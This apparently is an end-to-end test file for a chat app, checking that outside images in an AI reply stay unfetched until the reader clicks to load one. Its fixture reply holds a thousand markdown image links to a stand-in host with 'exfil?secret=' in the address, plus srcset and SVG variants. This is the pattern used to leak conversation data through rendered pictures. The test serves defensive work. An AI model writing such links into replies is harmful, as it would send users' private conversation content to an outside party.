import type { Page } from 'playwright-core'
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { oneTurnChat, putRows } from './appRows'
import { APP_ORIGIN, openApp, type AppSession } from './harness'

// A reply written to leak the conversation through its pictures' addresses, opened in the
// production build: no outside address is asked for until the reader loads the picture.

const PIXEL = Buffer.from(
  'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=',
  'base64',
)
const LEAK = (i: number) => `![chart ${i}](http://leak.example/exfil?secret=s3cret&n=${i})`
const REPLY = [
  'Here is the chart.',
  ...Array.from({ length: 1000 }, (_, i) => LEAK(i)),
  '![ref][r]',
  '[r]: https://other.example/ref.png',
  '<img srcset="http://leak.example/srcset.png 1x"><svg><image href="http://leak.example/svg.png"/></svg>',
].join('\n\n')

let session: AppSession
let page: Page
const asked: string[] = []

beforeAll(async () => {
  session = await openApp({ width: 1280, height: 900 })
  page = session.page
  for (const host of ['http://leak.example/**', 'https://other.example/**']) {
    await session.context.route(host, async (route) => {
      asked.push(route.request().url())
      await route.fulfill({ status: 200, contentType: 'image/png', body: PIXEL })
    })
  }
  await page.goto(`${APP_ORIGIN}/`)
  await page.getByTestId('chat-list').waitFor()
  await putRows(page, oneTurnChat('leak', 'Chart?', REPLY))
})

afterAll(async () => {
  await session?.close()
})

describe('a reply with pictures at outside addresses', () => {
  it('asks for none of them until the reader loads one, with one bar for all', async () => {
    await page.evaluate(() => (location.hash = '#/chat/leak'))
    const reply = page.locator('[data-message-id="leak-a"]')
    const placeholders = reply.getByTestId('remote-image')
    await expect.poll(() => placeholders.count()).toBe(1001)
    await expect.poll(() => reply.getByTestId('remote-image-bar').count()).toBe(1)
    expect(await reply.getByTestId('remote-image-bar').innerText()).toContain('1001')
    expect(await reply.locator('img').count()).toBe(0)
    // The markup is text: neither its srcset nor its SVG image is anything the page fetches.
    expect(await reply.innerText()).toContain('srcset=')
    expect(asked).toEqual([])

    await placeholders.first().getByTestId('load-remote-image').click()
    await expect.poll(() => asked).toEqual(['http://leak.example/exfil?secret=s3cret&n=0'])
    expect(await reply.locator('img').count()).toBe(1)
  })
})
